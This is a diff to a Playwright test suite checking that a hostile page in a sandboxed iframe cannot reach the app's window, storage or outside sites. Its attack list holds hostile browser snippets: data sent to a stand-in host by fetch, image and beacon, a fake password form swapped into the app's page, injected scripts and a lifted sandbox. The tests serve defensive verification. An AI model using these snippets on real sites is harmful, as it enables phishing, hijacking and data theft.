@@ -2,52 +2,67 @@ import type { Page } from '@playwright/test';
 import { expect, routes, test, topPage } from './fixtures';
 import { HostileServer, hostilePage, hostilePageKey as pageKey } from './hostile_server';
 
-const attacks: { name: string; script: string }[] = [
+/**
+ * Each attack ends in what the page itself can see once the browser has refused it: a thrown
+ * error, a refused request of its content policy, or its script running to the end. The test
+ * waits for those before it checks that nothing changed.
+ */
+const attacks: { name: string; script: string; outcome: string[] }[] = [
   {
     name: 'clicks an anchor it adds to the app',
     script: `const a = parent.document.createElement('a'); a.href = 'https://outside.example/';
       parent.document.body.appendChild(a); a.click();`,
+    outcome: ['threw SecurityError'],
   },
   {
     name: 'lifts its own sandbox and reloads',
     script: `frameElement.removeAttribute('sandbox'); location.reload();`,
+    outcome: ['threw TypeError'],
   },
   {
     name: "reads and writes the app's storage",
     script: `parent.localStorage.setItem('CapacitorStorage.pwned', '1'); localStorage.setItem('pwned', '1');`,
+    outcome: ['threw SecurityError'],
   },
   {
     name: "replaces the app's page with a fake form",
     script: `parent.document.body.innerHTML = '<form><input name=password></form>';`,
+    outcome: ['threw SecurityError'],
   },
   {
     name: "adds a script to the app's window",
     script: `const s = parent.document.createElement('script'); s.textContent = 'window.pwned = 1';
       parent.document.head.appendChild(s);`,
+    outcome: ['threw SecurityError'],
   },
   {
     name: 'sends data out by fetch, an image and a beacon',
     script: `fetch('https://outside.example/fetch?d=1').catch(() => {});
       new Image().src = 'https://outside.example/image?d=1';
       navigator.sendBeacon('https://outside.example/beacon', 'd=1');`,
+    outcome: ['refused connect-src', 'refused img-src', 'refused connect-src', 'ran'],
   },
   {
     name: 'submits a form to an outside site',
     script: `document.getElementById('f').submit();`,
+    outcome: ['ran'],
   },
   {
     name: 'frames an outside site',
     script: `const f = document.createElement('iframe'); f.src = 'https://outside.example/framed';
       document.body.appendChild(f);`,
+    outcome: ['refused frame-src', 'ran'],
   },
   {
     name: 'navigates the app window',
     script: `try { top.location.href = 'https://outside.example/top'; } catch (e) {}
       try { window.open('https://outside.example/popup', '_top'); } catch (e) {}`,
+    outcome: ['ran'],
   },
   {
     name: 'throws from its scripts',
     script: `throw new Error('page script failed');`,
+    outcome: ['threw Error'],
   },
 ];
 
@@ -65,6 +80,16 @@ const server = new HostileServer();
 test.beforeAll(() => server.start());
 test.afterAll(() => server.stop());
 test.beforeEach(() => server.reset());
+
+/** Writes into the page what became of its script: errors it threw, requests its policy refused. */
+const outcomeReporter = `const tried = (text) => {
+    const line = document.createElement('p');
+    line.textContent = 'Tried: ' + text;
+    document.body.append(line);
+  };
+  addEventListener('error', (event) => tried('threw ' + (event.error?.name ?? 'Error')));
+  document.addEventListener('securitypolicyviolation', (event) =>
+    tried('refused ' + event.effectiveDirective));`;
 
 /** Serves the hostile page in place of the guide: every time, or only the first `times`. */
 function serveHostile(script: string, times = Infinity) {
@@ -86,10 +111,10 @@ function recordOutside(page: Page): string[] {
 }
 
 test.describe('a hostile packaged page leaves the app on its page, its storage untouched', () => {
-  for (const { name, script } of attacks) {
+  for (const { name, script, outcome } of attacks) {
     test(name, async ({ page }) => {
       const outside = recordOutside(page);
-      serveHostile(script);
+      serveHostile(`${outcomeReporter}\n${script}\ntried('ran');`);
       await page.addInitScript(() => {
         if (window === window.top) localStorage.setItem('CapacitorStorage.kept', 'yes');
       });
@@ -98,7 +123,13 @@ test.describe('a hostile packaged page leaves the app on its page, its storage u
       await expect(
         frame.getByRole('heading', { name: 'A page with hostile scripts' }),
       ).toBeVisible();
-      await page.waitForTimeout(1000);
+      // The browser has refused what the page tried (requests are refused after the script ran).
+      for (const text of new Set(outcome)) {
+        await expect(frame.getByText(`Tried: ${text}`, { exact: true })).toHaveCount(
+          outcome.filter((t) => t === text).length,
+        );
+      }
+      await expect(frame.getByText(/^Tried: /)).toHaveCount(outcome.length);
 
       expect(page.url()).toContain(`#${routes.shorebirds}`);
       expect(await appState(page)).toEqual({
